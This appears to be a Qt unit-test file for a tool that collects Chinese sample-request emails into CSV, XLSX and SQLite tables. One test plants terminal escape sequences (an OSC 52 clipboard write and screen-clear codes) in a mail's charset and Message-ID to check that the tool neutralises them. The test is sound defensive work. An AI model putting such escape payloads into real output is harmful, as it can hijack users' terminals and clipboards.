    QCOMPARE(expectedRow.at(columnOf(u"备注信息"_s)), u"请尽快寄出\r\n"_s);

    // As the tables of earlier runs have them: a later run adds its rows to such a table only
    // where its heading row is this one (isRequestTable).
    QCOMPARE(
        requestTableHeadings(),
        (QStringList{
            u"发送时间"_s,         u"回复地址"_s,       u"样品型号"_s,       u"备注内容"_s,
            u"申请数量"_s,         u"用途"_s,           u"项目名称"_s,       u"项目简介"_s,
            u"项目时间（个月）"_s, u"预计用量"_s,       u"企业名称"_s,       u"主营业务"_s,
            u"企业性质"_s,         u"所属地区（省）"_s, u"所属地区（市）"_s, u"所属地区（区县）"_s,
            u"企业地址"_s,         u"企业座机"_s,       u"企业邮箱"_s,       u"企业网址"_s,
            u"申请人"_s,           u"职务"_s,           u"手机号码"_s,       u"邮箱"_s,
            u"收货地址"_s,         u"备注信息"_s}));

    const QJsonObject csv = readTable(path(u"requests.csv"_s));
    QVERIFY(csv.value(u"bom").toBool());
    QVERIFY(csv.value(u"crlf").toBool());
    const QJsonArray csvRows = csv.value(u"rows").toArray();
    QCOMPARE(csvRows.size(), 2);
    QCOMPARE(strings(csvRows.at(0)), requestTableHeadings());
    QCOMPARE(strings(csvRows.at(1)), expectedRow);

    const QJsonObject xlsx = readTable(path(u"requests.xlsx"_s));
    QCOMPARE(xlsx.value(u"frozen").toString(), u"A2"_s);
    // The count, the months and the amount are numbers; every other cell, phones too, is text.
    QCOMPARE(xlsx.value(u"types").toArray(), (QJsonArray{u"n"_s, u"s"_s}));
    QCOMPARE(xlsx.value(u"formats").toArray(), (QJsonArray{u"@"_s, u"General"_s}));
    QCOMPARE(numberColumns(xlsx),
             (QStringList{u"申请数量"_s, u"项目时间（个月）"_s, u"预计用量"_s}));
    const QJsonArray xlsxRows = xlsx.value(u"rows").toArray();
    QCOMPARE(xlsxRows.size(), 2);
    QCOMPARE(strings(xlsxRows.at(0)), requestTableHeadings());
    QCOMPARE(strings(xlsxRows.at(1)), expectedRow.replaceInStrings(u"\r\n"_s, u"\n"_s));
    // A cell of several lines wraps, so that a spreadsheet shows its lines; no other cell does.
    QJsonArray wrapped;
    for (qsizetype column = 0; column < expectedRow.size(); ++column) {
        if (expectedRow.at(column).contains(u'\n'))
            wrapped.append(QJsonArray{1, int(column)});
    }
    QCOMPARE(wrapped.size(), 2);
    QCOMPARE(xlsx.value(u"wrapped").toArray(), wrapped);
}

// What the maker should look at, and did not stop a table from being written, is a warning:
// the tables are reported written and the run succeeds.
// A mail's own words in the tool's notes (its charset's name, its Message-ID) reach the terminal
// with every control character visible: an ESC sequence there once cleared the screen and wrote
// the clipboard (OSC 52).
void TestCollect::terminalShowsControlCharacters_data() {
    QTest::addColumn<bool>("archived");
    QTest::newRow("mail files alone") << false;
    QTest::newRow("through the archive") << true;
}

void TestCollect::terminalShowsControlCharacters() {
    QFETCH(bool, archived);
    const QString folder = path(u"escapes-%1"_s.arg(archived));
    QVERIFY(QDir().mkpath(folder));
    const QByteArray clipboard = "\x1b]52;c;ZWNobyBoaQ==\x07";
    const QByteArray clear = "\x1b[2J\x1b\x9b"
                             "2J";
    const QDateTime sent(QDate(2024, 5, 14), QTime(10, 30), Qt::UTC);
    QByteArray badCharset = requestMail(filledIn(), sent);
    const qsizetype charset = badCharset.indexOf("charset=");
    QVERIFY(charset > 0);
    badCharset.replace(charset, badCharset.indexOf("\r\n", charset) - charset,
                       "charset=\"" + clipboard + "\x1b[2J\"");
    QVERIFY(writeFile(folder + u"/charset.eml"_s, badCharset));
    RequestTexts other = filledIn();
    other.edt_Company = u"冒名公司"_s;
    for (const auto& [name, texts] :
         {std::pair{u"/first.eml"_s, filledIn()}, std::pair{u"/second.eml"_s, other}}) {
        QByteArray mail = requestMail(texts, sent);
        const qsizetype start = mail.indexOf("Message-ID: <");
        mail.replace(start, mail.indexOf('>', start) + 1 - start,
                     "Message-ID: <" + clipboard + clear + "@example.com>");
        QVERIFY(writeFile(folder + name, mail));
    }

    QStringList arguments{u"--csv"_s, path(u"escapes-%1.csv"_s.arg(archived)), folder};
    if (archived)
        arguments << u"--archive"_s << path(u"escapes-%1.sqlite"_s.arg(archived));
    const ToolRun run = runTool(QStringLiteral(COLLECT_PROGRAM), arguments);
    QCOMPARE(run.exitCode, 1); // the mail in an unknown charset
    const QString err = QString::fromUtf8(run.err);
    for (const char control : {'\x1b', '\x07'})
        QVERIFY2(!run.err.contains(control) && !run.out.contains(control), qPrintable(err));
    QVERIFY2(!err.contains(QChar(0x9b)), qPrintable(err));
    QVERIFY2(err.contains(u"字符集 ␛]52;c;ZWNobyBoaQ==␇␛[2J 无法识别"_s), qPrintable(err));
    QVERIFY2(err.contains(u"␛]52;c;ZWNobyBoaQ==␇"_s + u"␛[2J␛\\x9b2J@example.com"_s),
             qPrintable(err));
}

void TestCollect::warningsLeaveTheTablesWritten() {
    const QString folder = path(u"warned"_s);
    QVERIFY(QDir().mkpath(folder));
    RequestTexts inBrief = filledIn();
    inBrief.mmo_Brief = composeRequestBody(earlierRequest());
    RequestTexts control = filledIn();
    control.edt_Company = u"控制字符公司"_s;
    control.mmo_OtherInfo = u"a\x01b"_s;
    const QDateTime sent = QDateTime::currentDateTime();
    QVERIFY(writeFile(folder + u"/table.eml"_s, requestMail(pastedTable(), sent)));
    QVERIFY(writeFile(folder + u"/earlier.eml"_s, requestMail(inBrief, sent.addSecs(1))));
    QVERIFY(writeFile(folder + u"/control.eml"_s, requestMail(control, sent.addSecs(2))));

    const QString csv = path(u"warned.csv"_s);
    const QString xlsx = path(u"warned.xlsx"_s);
    const CollectRun run = runCollect({u"--csv"_s, csv, u"--xlsx"_s, xlsx, folder});
    QVERIFY2(run.exitCode == 0, qPrintable(run.errorOutput));
    const QStringList lines = run.errorOutput.split(u'\n', Qt::SkipEmptyParts);
    for (const QString& written : {csv, xlsx})
        QVERIFY2(lines.contains(u"已写入 "_s + QDir::toNativeSeparators(written)),
                 qPrintable(run.errorOutput));
    const auto warned = [&](const QString& mail, const QString& about) {
        return std::any_of(lines.begin(), lines.end(), [&](const QString& line) {
            return line.startsWith(u"⚠ "_s + QDir::toNativeSeparators(folder + mail)) &&
                   line.contains(about);
        });
    };
    QVERIFY2(warned(u"/earlier.eml"_s, u"“项目简介”"_s), qPrintable(run.errorOutput));
    QVERIFY2(warned(u"/control.eml"_s, u"控制字符"_s), qPrintable(run.errorOutput));
    QVERIFY2(!run.errorOutput.contains(u"table.eml"_s), qPrintable(run.errorOutput));

    const QJsonArray rows = readTable(csv).value(u"rows").toArray();
    QCOMPARE(rows.size(), 4);
    const QStringList first = strings(rows.at(1));
    QCOMPARE(first.at(columnOf(u"项目简介"_s)), pastedTable().mmo_Brief);
    QCOMPARE(first.at(columnOf(u"项目时间（个月）"_s)), u"12"_s);
    QCOMPARE(first.at(columnOf(u"预计用量"_s)), u"5000"_s);
    const CollectedRequest expected{{}, {}, {}, inBrief, {}};
    QCOMPARE(strings(rows.at(2)).at(columnOf(u"项目简介"_s)),
             requestTableRow(expected).at(columnOf(u"项目简介"_s)));
}

// Swapped or mistyped arguments must not cost the maker a mailbox or a workbook: an output that
// is an input, or an existing file that is not a table this tool writes, is refused before
// anything is read or written. A table of an earlier run is replaced.
void TestCollect::outputNeverOverwritesAnInput_data() {
    QTest::addColumn<QString>("option");
    QTest::addColumn<QString>("output");
    QTest::addColumn<QString>("input");
    QTest::addColumn<QString>("why"); // in the refusal; empty: the table is written

    const QString folder = path(u"overwrite"_s);
    QVERIFY(QDir().mkpath(folder + u"/mails"_s));
    const QString mbox = folder + u"/inbox.mbox"_s;
    if (runsUnderWine()) // the fixture holds a subject in gb18030 (wineLacksGb18030)
        QVERIFY(writeFile(mbox, "From requests@example.com Tue May 14 10:30:15 2024\n" +
                                    requestMail(filledIn(), QDateTime())));
    else
        QVERIFY(QFile::copy(fixtures + u"/thunderbird.mbox"_s, mbox));
    QVERIFY(writeFile(folder + u"/mails/a.eml"_s, requestMail(filledIn(), QDateTime())));
#ifndef _WIN32 // QFile::link makes a shortcut on Windows, not a link
    QVERIFY(QFile::link(mbox, folder + u"/link.csv"_s));
#endif
    std::error_code error;
    std::filesystem::create_hard_link(mbox.toStdU16String(),
                                      (folder + u"/hard-link.csv"_s).toStdU16String(), error);
    QVERIFY2(!error, error.message().c_str());
    QVERIFY(writeFile(folder + u"/notes.csv"_s, "客户,电话\r\n星河,0315\r\n"));
    QVERIFY(saveWithOpenpyxl(folder + u"/customers.xlsx"_s, false));
    QVERIFY(writeFile(folder + u"/empty.csv"_s, {}));
    const CollectRun earlier = runCollect(
        {u"--csv"_s, folder + u"/earlier.csv"_s, u"--xlsx"_s, folder + u"/earlier.xlsx"_s, mbox});
    QVERIFY2(earlier.exitCode == 0, qPrintable(earlier.errorOutput));
    QVERIFY(QFile::copy(folder + u"/earlier.xlsx"_s, folder + u"/saved-again.xlsx"_s));
    QVERIFY(saveWithOpenpyxl(folder + u"/saved-again.xlsx"_s, true));

    const QString csv = u"--csv"_s;
    const QString input = u"是输入"_s;
    const QString other = u"不是本工具写的表格"_s;
    QTest::newRow("the input itself") << csv << mbox << mbox << input;
#ifndef _WIN32
    QTest::newRow("a symbolic link to the input")
        << csv << folder + u"/link.csv"_s << mbox << input;
#endif
    QTest::newRow("a hard link to the input")
        << csv << folder + u"/hard-link.csv"_s << mbox << input;
    QTest::newRow("the input as XLSX") << u"--xlsx"_s << mbox << mbox << input;
    QTest::newRow("a mail in an input folder")
        << csv << folder + u"/mails/a.eml"_s << folder + u"/mails"_s << other;
    QTest::newRow("another CSV file") << csv << folder + u"/notes.csv"_s << mbox << other;
    QTest::newRow("another workbook")
        << u"--xlsx"_s << folder + u"/customers.xlsx"_s << mbox << other;
    QTest::newRow("a folder") << csv << folder + u"/mails"_s << mbox << other;
    QTest::newRow("an empty file") << csv << folder + u"/empty.csv"_s << mbox << QString();
    QTest::newRow("a CSV of an earlier run")
        << csv << folder + u"/earlier.csv"_s << mbox << QString();
    QTest::newRow("a workbook of an earlier run")
        << u"--xlsx"_s << folder + u"/earlier.xlsx"_s << mbox << QString();
    QTest::newRow("a workbook of an earlier run saved again")
        << u"--xlsx"_s << folder + u"/saved-again.xlsx"_s << mbox << QString();
}

void TestCollect::outputNeverOverwritesAnInput() {
    QFETCH(QString, option);
    QFETCH(QString, output);
    QFETCH(QString, input);
    QFETCH(QString, why);

    const QByteArray inputBefore = fileBytes(input);
    const QByteArray outputBefore = fileBytes(output);
    const bool wasLink = QFileInfo(output).isSymLink();
    const CollectRun run = runCollect({option, output, input});
    if (why.isEmpty()) {
        QVERIFY2(run.exitCode == 0, qPrintable(run.errorOutput));
        QCOMPARE(strings(readTable(output).value(u"rows").toArray().at(0)), requestTableHeadings());
        return;
    }
    QCOMPARE(run.exitCode, 2);
    QVERIFY2(run.errorOutput.contains(QDir::toNativeSeparators(output)) &&
                 run.errorOutput.contains(why),
             qPrintable(run.errorOutput));
    QVERIFY2(!run.errorOutput.contains(u"读取"_s), qPrintable(run.errorOutput)); // nothing read
    QCOMPARE(fileBytes(input), inputBefore);
    QCOMPARE(fileBytes(output), outputBefore);
    QCOMPARE(QFileInfo(output).isSymLink(), wasLink);
    const QStringList left = QDir(QFileInfo(output).path()).entryList({u"*.part"_s}, QDir::Files);
    QVERIFY2(left.isEmpty(), qPrintable(left.join(u", "_s)));
}

void TestCollect::outputNeverOverwritesTheArchive_data() {
    QTest::addColumn<QString>("option");
    QTest::addColumn<QString>("archive");
    QTest::addColumn<QString>("output");

    const QString folder = path(u"archive-output"_s);
    QVERIFY(QDir().mkpath(folder + u"/sub"_s));
    QVERIFY(writeFile(folder + u"/a.eml"_s, requestMail(filledIn(), QDateTime())));
    const QString existing = folder + u"/existing.sqlite"_s;
    const CollectRun earlier = runCollect(
        {u"--archive"_s, existing, u"--csv"_s, folder + u"/earlier.csv"_s, folder + u"/a.eml"_s});
    QVERIFY2(earlier.exitCode == 0, qPrintable(earlier.errorOutput));

    // A first run: the archive is not there yet.
    QTest::newRow("a new archive")
        << u"--csv"_s << folder + u"/new.sqlite"_s << folder + u"/new.sqlite"_s;
    QTest::newRow("a new archive, spelt otherwise")
        << u"--xlsx"_s << folder + u"/new.sqlite"_s << folder + u"/sub/../new.sqlite"_s;
    QTest::newRow("an archive of an earlier run") << u"--xlsx"_s << existing << existing;
}

// The archive holds every mail ever read; a table written over it would leave none.
void TestCollect::outputNeverOverwritesTheArchive() {
    QFETCH(QString, option);
    QFETCH(QString, archive);
    QFETCH(QString, output);

    const bool existed = QFile::exists(archive);
    const QByteArray before = fileBytes(archive);
    const CollectRun run =
        runCollect({u"--archive"_s, archive, option, output, path(u"archive-output/a.eml"_s)});
    QCOMPARE(run.exitCode, 2);
    QVERIFY2(run.errorOutput.contains(u"档案"_s) &&
                 run.errorOutput.contains(QDir::toNativeSeparators(output)),
             qPrintable(run.errorOutput));
    QCOMPARE(QFile::exists(archive), existed);
    QCOMPARE(fileBytes(archive), before);
}

void TestCollect::nothingIsReadIntoAnArchiveThatCannotBeWritten() {
    const QString folder = path(u"read-only-archive"_s);
    QVERIFY(QDir().mkpath(folder));
    const QString mail = path(u"read-only-archive.eml"_s);
    QVERIFY(writeFile(mail, requestMail(filledIn(), QDateTime())));
    const QString archive = folder + u"/requests.sqlite"_s;
    const CollectRun earlier =
        runCollect({u"--archive"_s, archive, u"--csv"_s, path(u"earlier.csv"_s), mail});
    QVERIFY2(earlier.exitCode == 0, qPrintable(earlier.errorOutput));
    const QByteArray before = fileBytes(archive);

    const ReadOnlyFolder readOnly(folder);
    if (!readOnly.refusesWrites())
        QSKIP("neither the rights nor chattr keep this user from writing");
    const QString csv = path(u"from-read-only.csv"_s);
    const CollectRun run = runCollect({u"--archive"_s, archive, u"--csv"_s, csv, mail});
    QCOMPARE(run.exitCode, 1);
    QVERIFY2(run.errorOutput.contains(u"只读"_s) && !run.errorOutput.contains(u"已写入"_s),
             qPrintable(run.errorOutput));
    QCOMPARE(fileBytes(archive), before);
    QVERIFY(!QFile::exists(csv));
}

void TestCollect::usageErrors_data() {
    QTest::addColumn<QStringList>("arguments");
    QTest::newRow("unknown option") << QStringList{u"--cvs"_s, path(u"t.csv"_s), m_dir.path()};
    QTest::newRow("no input") << QStringList{u"--csv"_s, path(u"t.csv"_s)};
    QTest::newRow("no output") << QStringList{m_dir.path()};
}

// A mistyped command writes nothing and says where to look, with the status the other tools give.
void TestCollect::usageErrors() {
    QFETCH(QStringList, arguments);
    const CollectRun run = runCollect(arguments);
    QCOMPARE(run.exitCode, 2);
    QVERIFY2(run.errorOutput.contains(u"--help"_s), qPrintable(run.errorOutput));
    QVERIFY(!QFile::exists(path(u"t.csv"_s)));
}

void TestCollect::xlsxColumnWidths_data() {
    QTest::addColumn<QString>("heading");
    QTest::addColumn<QString>("text");
    QTest::addColumn<int>("width");

    QTest::newRow("short text and heading: the narrowest") << u"用途"_s << u"量产"_s << 8;
    QTest::newRow("ASCII text") << u"企业网址"_s << u"http://www.xinghe.example"_s << 25;
    QTest::newRow("Chinese characters counted double")
        << u"企业地址"_s << u"河北省唐山市路南区建设路1号"_s << 27;
    QTest::newRow("full-width forms counted double")
        << u"企业座机"_s << u"０３１５－５５５"_s << 16;
    QTest::newRow("heading wider than the text") << u"项目时间（个月）"_s << u"6"_s << 16;
    QTest::newRow("longest line of a memo")
        << u"备注信息"_s << u"短\r\n"_s + QString(30, u'x') + u"\r\n短\r\n"_s << 30;
    QTest::newRow("long text: the widest") << u"项目简介"_s << QString(40, u'测') << 60;
}

// Widths as the file stores them, read by openpyxl: Excel adds a few pixels of margin to the
// characters a column is given, less than one character.
void TestCollect::xlsxColumnWidths() {
    QFETCH(QString, heading);
    QFETCH(QString, text);
    QFETCH(int, width);

    CollectedRequest request{QDateTime::currentDateTimeUtc(), makerAccount, {}, filledIn(), {}};
    for (const RequestField& field : requestFields) {
        if (field.heading == heading)
            request.texts.*field.text = text;
    }
    const QString xlsx = path(QString::fromLatin1(QTest::currentDataTag()) + u".xlsx"_s);
    QStringList notes;
    QCOMPARE(writeXlsx(xlsx, {request}, notes), QString());
    QVERIFY(notes.isEmpty());

    const QJsonArray widths = readTable(xlsx).value(u"widths").toArray();
    QCOMPARE(widths.size(), requestTableHeadings().size());
    const double stored = widths.at(columnOf(heading)).toDouble();
    QVERIFY2(stored > width && stored < width + 1, qPrintable(QString::number(stored)));
    QVERIFY(widths.at(columnOf(u"发送时间"_s)).toDouble() > 19); // "yyyy-MM-dd HH:mm:ss"
}

void TestCollect::xlsxNumbersWhereAColumnHoldsOnlyNumbers_data() {
    QTest::addColumn<QString>("heading");
    QTest::addColumn<QStringList>("values"); // one row each
    QTest::addColumn<bool>("numbers");

    QTest::newRow("counts") << u"申请数量"_s << QStringList{u"1"_s, u"250"_s, u"0"_s} << true;
    QTest::newRow("amounts with a fraction")
        << u"预计用量"_s << QStringList{u"2.5"_s, u"20000"_s, u"0.75"_s} << true;
    QTest::newRow("one amount in words")
        << u"预计用量"_s << QStringList{u"2.5"_s, u"约3吨"_s} << false;
    QTest::newRow("a leading zero") << u"申请数量"_s << QStringList{u"1"_s, u"007"_s} << false;
    QTest::newRow("a fraction's last zero") << u"预计用量"_s << QStringList{u"2.50"_s} << false;
    QTest::newRow("more digits than a number keeps")
        << u"预计用量"_s << QStringList{u"1234567890123456"_s} << false;
    QTest::newRow("an exponent") << u"预计用量"_s << QStringList{u"1e3"_s} << false;
    QTest::newRow("mobile numbers all digits")
        << u"手机号码"_s << QStringList{u"13800000000"_s, u"13900000001"_s} << false;
    QTest::newRow("desk phones all digits")
        << u"企业座机"_s << QStringList{u"3155550100"_s} << false;
}

// A column is numbers only when every row's value comes back from a number exactly; one value
// that would not keeps the whole column text. Read back by openpyxl.
void TestCollect::xlsxNumbersWhereAColumnHoldsOnlyNumbers() {
    QFETCH(QString, heading);
    QFETCH(QStringList, values);
    QFETCH(bool, numbers);

    std::vector<CollectedRequest> rows;
    for (const QString& value : values) {
        CollectedRequest request{QDateTime::currentDateTimeUtc(), makerAccount, {}, filledIn(), {}};
        request.texts.edt_Count = u"x"_s; // only the column under test may be numbers
        request.texts.edt_Dur = u"x"_s;
        request.texts.edt_Dosage = u"x"_s;
        for (const RequestField& field : requestFields) {
            if (field.heading == heading)
                request.texts.*field.text = value;
        }
        rows.push_back(request);
    }
    const QString xlsx = path(QString::fromLatin1(QTest::currentDataTag()) + u".xlsx"_s);
    QStringList notes;
    QCOMPARE(writeXlsx(xlsx, rows, notes), QString());

    const QJsonObject table = readTable(xlsx);
    QCOMPARE(numberColumns(table), numbers ? QStringList{heading} : QStringList{});
    const QJsonArray read = table.value(u"rows").toArray();
    QCOMPARE(read.size(), qsizetype(values.size() + 1));
    for (qsizetype row = 0; row < values.size(); ++row) {
        const QJsonValue cell = read.at(row + 1).toArray().at(columnOf(heading));
        QCOMPARE(cell.isDouble(), numbers);
        QCOMPARE(strings(QJsonArray{cell}).first(), values.at(row));
    }
}

void TestCollect::exportReadsAPageAtATimeAndAStopLeavesNoFile_data() {
    QTest::addColumn<QString>("name");
    QTest::addColumn<int>("stopAt"); // the request before which it is stopped; -1: never

    for (const QString& name : {u"export.csv"_s, u"export.xlsx"_s}) {
        const QByteArray suffix = name.section(u'.', 1).toLatin1();
        QTest::newRow(suffix + ", whole") << name << -1;
        QTest::newRow(suffix + ", stopped at the first") << name << 0;
        QTest::newRow(suffix + ", stopped in the third page") << name << 1234;
        QTest::newRow(suffix + ", stopped at the last") << name << 1499;
    }
}

void TestCollect::exportReadsAPageAtATimeAndAStopLeavesNoFile() {
    QFETCH(QString, name);
    QFETCH(int, stopAt);

    constexpr int stored = 1500;
    QTemporaryDir dir;
    const QString archivePath = dir.filePath(u"requests.sqlite"_s);
    {
        RequestArchive archive;
        QCOMPARE(archive.open(archivePath), QString());
        std::vector<ArchiveMail> mails;
        for (int n = 0; n < stored; ++n) {
            ArchiveMail mail;
            mail.reading.kind = MailReading::Kind::Request;
            mail.reading.messageId = u"<%1@export.example>"_s.arg(n);
            mail.reading.sent = QDateTime(QDate(2026, 1, 1), QTime(0, 0), Qt::UTC).addSecs(n);
            mail.reading.texts = filledIn();
            mail.reading.texts.edt_Company = u"公司 %1"_s.arg(n);
            mail.raw = mail.reading.messageId.toUtf8();
            mail.size = mail.raw.size();
            mails.push_back(std::move(mail));
        }
        QCOMPARE(archive.store(mails).added, stored);
    }
    const QString table = dir.filePath(name);
    QFile old(table);
    QVERIFY(old.open(QIODevice::WriteOnly) && old.write("the table before") > 0);
    old.close();
    const QStringList files = QDir(dir.path()).entryList(QDir::Files);

    QList<std::pair<qint64, qint64>> progress; // written, total
    int asked = 0;
    RequestExportReport report;
    report.progress = [&](qint64 written, qint64 total) {
        progress.append({written, total});
    };
    report.stopRequested = [&] {
        return asked++ == stopAt;
    };
    const RequestExport result = exportRequests(archivePath, {}, table, report);
    QCOMPARE(result.problem, QString());
    QCOMPARE(result.stopped, stopAt >= 0);
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files), files);
    if (result.stopped) {
        QCOMPARE(fileBytes(table), QByteArray("the table before"));
        return;
    }
    QCOMPARE(result.written, qint64(stored));
    // Told at the start and after every page, the total known from the start.
    using Progress = std::pair<qint64, qint64>;
    QCOMPARE(progress.first(), Progress(0, stored));
    QCOMPARE(progress.last(), Progress(stored, stored));
    QVERIFY(progress.size() > 3);
    const QJsonArray rows = readTable(table).value(u"rows").toArray();
    QCOMPARE(rows.size(), stored + 1);
    const qsizetype company = columnOf(u"企业名称"_s);
    QCOMPARE(strings(rows.at(1)).at(company), u"公司 %1"_s.arg(stored - 1));
    QCOMPARE(strings(rows.at(stored)).at(company), u"公司 0"_s);
}

QTEST_GUILESS_MAIN(TestCollect)
#include "tst_collect.moc"
